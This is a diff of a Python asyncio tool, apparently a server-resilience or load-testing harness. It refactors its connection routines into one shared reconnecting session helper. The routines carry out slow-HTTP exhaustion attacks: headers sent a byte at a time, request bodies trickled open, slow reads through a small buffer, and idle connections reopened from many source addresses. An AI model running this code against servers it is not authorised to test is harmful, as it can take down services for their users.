@@ -100,67 +100,68 @@ def head_bytes(a, host, port, length=None, extra=""):
     return (h + extra + "\r\n").encode()
 
 
-async def body_conn(a, i, tally, ready):
-    await body_once(a, i, tally, ready)
-    while a.reopen:
-        tally.reconnects += 1
-        await body_once(a, i, tally, ready)
-
-
-async def body_once(a, i, tally, ready):
-    loop = asyncio.get_running_loop()
-    s = await connect(a.host, a.port, source(i, a.addrs, a.net))
-    if s is None:
-        tally.failed += 1
-        ready.append(i)
-        await asyncio.sleep(0.1)
-        return
-    tally.open += 1
-    watcher = asyncio.ensure_future(watch(s, tally))
-    try:
-        await loop.sock_sendall(s, head_bytes(a, a.host, a.port, a.length))
-        chunk = b"x" * min(a.send, 1 << 20)
-        left = a.send
-        while left > 0 and not watcher.done():
-            piece = chunk[:left]
-            await loop.sock_sendall(s, piece)
-            tally.sent += len(piece)
-            left -= len(piece)
-        ready.append(i)
-        while a.every > 0 and not watcher.done():
-            await asyncio.wait([watcher], timeout=a.every)
-            if not watcher.done():
-                await loop.sock_sendall(s, b" ")
-                tally.sent += 1
-        await watcher
-    except OSError:
-        pass
-    finally:
-        ready.append(i)
-        if watcher.done() and not watcher.cancelled() and watcher.result() == "closed":
+async def sessions(a, i, tally, ready, session, again, rcvbuf=0):
+    """Runs session(socket) on a connection of the i-th attacker, and on a new one each time it
+    ends while again holds; counts opens, closes by the server, failed connects and reconnects.
+    The attacker counts as ready once a connect failed, or when the session says so."""
+    first = True
+    while first or again:
+        if not first:
+            tally.reconnects += 1
+        first = False
+        s = await connect(a.host, a.port, source(i, a.addrs, a.net), rcvbuf=rcvbuf)
+        if s is None:
+            tally.failed += 1
+            ready.append(i)
+            await asyncio.sleep(0.1)
+            continue
+        tally.open += 1
+        try:
+            if await session(s) == "closed":
+                tally.closed += 1
+        except OSError:
             tally.closed += 1
-        watcher.cancel()
-        tally.open -= 1
-        s.close()
+        finally:
+            tally.open -= 1
+            s.close()
+
+
+async def body_conn(a, i, tally, ready):
+    loop = asyncio.get_running_loop()
+    head = head_bytes(a, a.host, a.port, a.length)
+    chunk = b"x" * min(a.send, 1 << 20)
+
+    async def session(s):
+        watcher = asyncio.ensure_future(watch(s, tally))
+        try:
+            await loop.sock_sendall(s, head)
+            left = a.send
+            while left > 0 and not watcher.done():
+                piece = chunk[:left]
+                await loop.sock_sendall(s, piece)
+                tally.sent += len(piece)
+                left -= len(piece)
+            ready.append(i)
+            while a.every > 0 and not watcher.done():
+                await asyncio.wait([watcher], timeout=a.every)
+                if not watcher.done():
+                    await loop.sock_sendall(s, b" ")
+                    tally.sent += 1
+            return await watcher
+        finally:
+            ready.append(i)
+            watcher.cancel()
+
+    await sessions(a, i, tally, ready, session, a.reopen)
 
 
 async def heads_conn(a, i, tally, ready):
     loop = asyncio.get_running_loop()
     # A head that never completes within any run: a long header line a byte at a time.
     head = head_bytes(a, a.host, a.port, extra="X-Pad: " + "p" * 400 + "\r\n")
-    tried = False
-    while True:
-        s = await connect(a.host, a.port, source(i, a.addrs, a.net))
-        if not tried:
-            tried = True
-            ready.append(i)
-        else:
-            tally.reconnects += 1
-        if s is None:
-            tally.failed += 1
-            await asyncio.sleep(0.1)
-            continue
-        tally.open += 1
+
+    async def session(s):
+        ready.append(i)
         watcher = asyncio.ensure_future(watch(s, tally))
         try:
             for n in range(len(head)):
@@ -168,60 +169,38 @@ async def heads_conn(a, i, tally, ready):
                 tally.sent += 1
                 await asyncio.wait([watcher], timeout=a.every)
                 if watcher.done():
-                    break
-            if watcher.done() and watcher.result() == "closed":
-                tally.closed += 1
-        except OSError:
-            tally.closed += 1
+                    return watcher.result()
+            return "open"
         finally:
             watcher.cancel()
-            tally.open -= 1
-            s.close()
+
+    await sessions(a, i, tally, ready, session, True)
 
 
 async def read_conn(a, i, tally, ready):
     loop = asyncio.get_running_loop()
-    s = await connect(a.host, a.port, source(i, a.addrs, a.net), rcvbuf=4096)
-    ready.append(i)
-    if s is None:
-        tally.failed += 1
-        return
-    tally.open += 1
     a2 = argparse.Namespace(**vars(a))
     a2.path = a.path.replace("{window}", str(i * 2048))
-    try:
-        await loop.sock_sendall(s, head_bytes(a2, a.host, a.port, extra="Accept-Encoding: gzip\r\n"))
-        if await watch(s, tally, rate=a.rate) == "closed":
-            tally.closed += 1
-    finally:
-        tally.open -= 1
-        s.close()
+    head = head_bytes(a2, a.host, a.port, extra="Accept-Encoding: gzip\r\n")
+
+    async def session(s):
+        ready.append(i)
+        await loop.sock_sendall(s, head)
+        return await watch(s, tally, rate=a.rate)
+
+    await sessions(a, i, tally, ready, session, False, rcvbuf=4096)
 
 
 async def wait_conn(a, i, tally, ready):
     loop = asyncio.get_running_loop()
-    first = True
-    while True:
-        s = await connect(a.host, a.port, source(i, a.addrs, a.net))
-        if first:
-            first = False
-            ready.append(i)
-        else:
-            tally.reconnects += 1
-        if s is None:
-            tally.failed += 1
-            await asyncio.sleep(0.1)
-            continue
-        tally.open += 1
-        try:
-            await loop.sock_sendall(s, head_bytes(a, a.host, a.port))
-            if await watch(s, tally) == "closed":
-                tally.closed += 1
-        except OSError:
-            tally.closed += 1
-        finally:
-            tally.open -= 1
-            s.close()
+    head = head_bytes(a, a.host, a.port)
+
+    async def session(s):
+        ready.append(i)
+        await loop.sock_sendall(s, head)
+        return await watch(s, tally)
+
+    await sessions(a, i, tally, ready, session, True)
 
 
 async def attack(a, conn):
